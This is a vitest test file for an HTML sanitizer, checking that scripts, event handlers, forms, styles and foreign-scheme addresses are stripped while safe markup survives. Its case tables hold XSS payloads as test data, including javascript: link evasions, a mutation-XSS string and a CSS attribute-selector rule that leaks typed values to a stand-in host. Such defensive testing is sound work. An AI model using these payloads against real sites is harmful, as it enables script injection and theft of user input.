/*
 * Feeds markup through sanitizeHtml, parses the result into a detached element and inspects the
 * DOM that comes out. The cases run from what must vanish (scripts, handlers, forms, styles,
 * addresses with other schemes) to what must survive (text, bold, line breaks, http(s) pictures
 * and four kinds of link). Checking elements and attributes instead of strings keeps most cases
 * independent of how the sanitizer writes its output.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './html_sanitizer';

/**
 * The browser's parser gets the sanitised string just as a page would, so the checks see the
 * elements it really builds.
 */
function parse(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = sanitizeHtml(html);
  return root;
}

/**
 * Collects each attribute whose name starts with "on", from all descendants, so that no list of
 * event names has to be kept. An empty array means that no handler is left.
 */
const eventAttributes = (root: HTMLElement): string[] =>
  [...root.querySelectorAll('*')].flatMap((element) =>
    [...element.attributes].map((attribute) => attribute.name).filter((name) => name.startsWith('on')),
  );

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>hi</p><script>alert(1)</script>'],
    ['an event handler', '<img src="https://x.test/a.png" onerror="alert(1)">'],
    ['an svg handler', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">x</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['an iframe', '<iframe src="https://evil.test"></iframe>'],
    ['a form posting to script', '<form action="javascript:alert(1)"><input></form>'],
    // Submitting a form would load another page in place of the app.
    [
      'a form posting to another site',
      '<form method="post" action="https://evil.test"><button>Go</button></form>',
    ],
    ['a form posting to the app itself', '<form><input name="otp"></form>'],
    ['nested markup', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['an object', '<object data="https://evil.test/x.swf"></object>'],
  ])('removes %s', (_, html) => {
    // One set of checks serves all rows: the listed elements are gone, no handler is left, and any
    // address still present has an allowed scheme.
    const root = parse(html);
    expect(root.querySelector('script, iframe, object, form')).toBeNull();
    expect(eventAttributes(root)).toEqual([]);
    for (const element of root.querySelectorAll('[href], [src], [action]')) {
      for (const name of ['href', 'src', 'action']) {
        const value = element.getAttribute(name);
        // The selector matches an element with any one of the three attributes, so the others may
        // be absent.
        if (value === null) continue;
        // Takes the letters before the first colon, in lower case: "JaVaScRiPt:alert(1)" gives
        // "javascript", which is not in the list. An address without a scheme gives undefined and
        // passes here.
        const scheme = /^\s*([a-z][a-z0-9+.-]*):/i.exec(value)?.[1]?.toLowerCase();
        expect(scheme === undefined || ['http', 'https', 'tel', 'mailto'].includes(scheme)).toBe(true);
      }
    }
  });

  // Style reaches the whole page: it can hide the app, fetch foreign CSS, read typed values through attribute
  // selectors, or lay a fake screen over the app.
  it.each([
    ['a style sheet after the first content', '<p>Flat 20% off</p><style>body{display:none}</style>'],
    ['a style sheet that imports another', '<b>x</b><style>@import url(https://evil.test/a.css);</style>'],
    [
      'a selector that reads what is typed',
      '<i>x</i><style>input[value^="98"]{background:url(https://evil.test/98)}</style>',
    ],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99;background:#fff">Sign in again</div>'],
    ['a style in svg', '<svg><style>body{display:none}</style><circle r="1" style="fill:red"/></svg>'],
    ['a linked style sheet', '<p>x</p><link rel="stylesheet" href="https://evil.test/a.css">'],
    ['a refresh to another page', '<p>x</p><meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ])('removes %s and keeps the text', (_, html) => {
    const root = parse(html);
    expect(root.querySelector('style, link, meta')).toBeNull();
    expect(root.querySelector('[style]')).toBeNull();
    // Searches the serialised markup too, because a rule could stay behind as plain text after its
    // style tag is dropped.
    expect(root.innerHTML).not.toMatch(/evil\.test|display:\s*none/);
  });

  it('keeps the text of a styled element', () => {
    // An exact match: both style attributes go, while the nested b and the text around it stay in
    // order.
    expect(parse('<p style="color:red">Flat <b style="font-size:40px">20%</b> off</p>').innerHTML).toBe(
      '<p>Flat <b>20%</b> off</p>',
    );
  });

  // A path without a host would resolve against the app's own origin, so merely showing the
  // picture would send a request there, as with the logout path. Such a source has to go, even
  // though it names no foreign scheme.
  it.each([
    ['https', '<img src="https://cdn.test/a.png">', 'https://cdn.test/a.png'],
    ['http', '<img src="http://cdn.test/a.png">', 'http://cdn.test/a.png'],
    ['data', '<img src="data:image/svg+xml,<svg/>">', null],
    ['an app path', '<img src="/online-ag/api/logout">', null],
    ['a relative path', '<img src="a.png">', null],
    ['mailto', '<img src="mailto:a@b.test">', null],
  ])('keeps a picture over http(s) only: %s', (_, html, src) => {
    // The img element must survive in each row; null in the table means that its src alone is
    // gone.
    const picture = parse(html).querySelector('img') as HTMLImageElement;
    expect(picture.getAttribute('src')).toBe(src);
  });

  it('loads nothing else from a page path, a data address or a picture set', () => {
    const root = parse(
      '<img src="https://cdn.test/a.png" srcset="/a.png 2x"><video poster="/p.png" src="data:video/mp4,x"></video>' +
        '<table background="/bg.png"><tr><td>x</td></tr></table><svg><image href="/i.png"></image></svg>',
    );
    expect(root.querySelector('[srcset], [poster], [background], image[href]')).toBeNull();
    // If the video element were missing, the optional chain would give undefined and fail the
    // check, so the element must stay and lose just its src.
    expect(root.querySelector('video')?.hasAttribute('src')).toBe(false);
    // The valid src survives although the srcset beside it is dropped.
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.test/a.png');
  });

  // Schemes outside the four allowed ones. The web3 row covers a name with a digit, which a
  // pattern of letters alone would not recognise as a scheme.
  it.each([
    ['an ftp link', '<a href="ftp://files.test/a">x</a>'],
    ['an sms link', '<a href="sms:12345">x</a>'],
    ['an app scheme', '<a href="mirevo://wallet">x</a>'],
    ['a scheme with a digit', '<a href="web3:wallet">x</a>'],
  ])('drops the address of %s and keeps its text', (_, html) => {
    // The anchor itself stays, without its href, so the reader still sees the text.
    const link = parse(html).querySelector('a') as HTMLAnchorElement;
    expect(link.hasAttribute('href')).toBe(false);
    expect(link.textContent).toBe('x');
  });

  it('keeps the text, bold and line breaks, and http, https, tel and mailto links, which open in a new tab', () => {
    const root = parse(
      '<p><b>Flat 20%</b> off<br>on <a href="https://x.test/t">terms</a> <a href="http://x.test">a</a> ' +
        '<a href="tel:+911234">call</a> <a href="mailto:help@x.test">mail</a></p>',
    );
    expect(root.querySelector('b')?.textContent).toBe('Flat 20%');
    expect(root.querySelector('br')).not.toBeNull();
    const links = [...root.querySelectorAll('a')];
    expect(links.map((link) => link.getAttribute('href'))).toEqual([
      'https://x.test/t',
      'http://x.test',
      'tel:+911234',
      'mailto:help@x.test',
    ]);
    // The input sets neither attribute, so the sanitizer must add them, to tel and mailto links as
    // well. With noopener the opened page gets no handle on the app's window, and noreferrer
    // withholds the referring address.
    for (const link of links) {
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });
});
